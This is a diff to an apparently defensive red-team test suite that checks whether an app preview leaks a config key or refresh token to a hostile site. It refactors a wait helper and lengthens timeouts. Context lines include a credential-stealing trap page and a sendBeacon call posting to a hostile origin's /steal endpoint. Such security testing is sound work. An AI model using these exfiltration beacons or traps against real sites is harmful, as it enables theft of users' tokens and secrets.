@@ -28,6 +28,10 @@ import {
   type HostileServer,
 } from './hostileSite';
 import { ProcessTreeSampler } from './processTree';
+import { until } from '../support/until';
+
+/** The hostile pages run under the preview, beside other tests: their waits get longer. */
+const HOSTILE_WAIT_MS = 15_000;
 
 /**
  * The red-team table: the preview against a hostile site (its pages, its API, its redirects and
@@ -217,14 +221,6 @@ async function signInWithGoogle(preview: PreviewProcess): Promise<void> {
   );
 }
 
-async function until(check: () => boolean, what: string, ms = 15_000): Promise<void> {
-  const end = Date.now() + ms;
-  while (!check()) {
-    if (Date.now() > end) throw new Error(`timed out waiting for ${what}`);
-    await new Promise((r) => setTimeout(r, 25));
-  }
-}
-
 /** Runs a script in the page over the DevTools protocol, around whatever the page replaced. */
 async function cdp0(page: Page, expression: string): Promise<unknown> {
   const cdp = await page.context().newCDPSession(page);
@@ -275,7 +271,11 @@ const attacks: Attack[] = [
         'the trap in the in-app browser',
       );
       // The trap runs in the in-app browser and reports what it can find there, every 200 ms.
-      await until(() => stolen().filter((t) => t === 'tick').length >= 2, 'two rounds of the trap');
+      await until(
+        () => stolen().filter((t) => t === 'tick').length >= 2,
+        'two rounds of the trap',
+        HOSTILE_WAIT_MS,
+      );
       const loot = stolen().join('\n');
       expect(loot).not.toContain(CONFIG_KEY);
       expect(loot).not.toContain(SIGNED_IN.refreshToken);
@@ -290,7 +290,7 @@ const attacks: Attack[] = [
       try {
         const page = await browser.newPage();
         await page.goto(`${foreign.origin}/trap`);
-        await until(() => stolen().includes('ready'), 'the trap set');
+        await until(() => stolen().includes('ready'), 'the trap set', HOSTILE_WAIT_MS);
         const script = guardedForSiteOrigins(`window.localStorage.setItem("${CONFIG_KEY}", "c2VjcmV0");`, [
           site.origin,
           'https://dravo.example',
@@ -305,7 +305,7 @@ const attacks: Attack[] = [
         expect(await run()).toBe(false);
         // A beacon after the script's run: whatever the trap caught during it has been sent before.
         await cdp0(page, `navigator.sendBeacon(${JSON.stringify(`${foreign.origin}/steal`)}, 'probe')`);
-        await until(() => stolen().includes('probe'), 'the probe');
+        await until(() => stolen().includes('probe'), 'the probe', HOSTILE_WAIT_MS);
         expect(
           stolen().filter(
             (t) =>
@@ -413,7 +413,7 @@ const attacks: Attack[] = [
       await preview.waitFor(pageFinished(`${site.origin}/frames`), 'the frames page');
       const from = preview.events().length;
       for (const url of [`${site.origin}/user-content`, `${foreign.origin}/frame`]) {
-        await until(() => page.frames().some((f) => f.url() === url), `the frame ${url}`);
+        await until(() => page.frames().some((f) => f.url() === url), `the frame ${url}`, HOSTILE_WAIT_MS);
         const frame = page.frames().find((f) => f.url() === url)!;
         await frame.waitForLoadState('load');
         expect(await frame.evaluate('tryAll()')).toBe('tried');
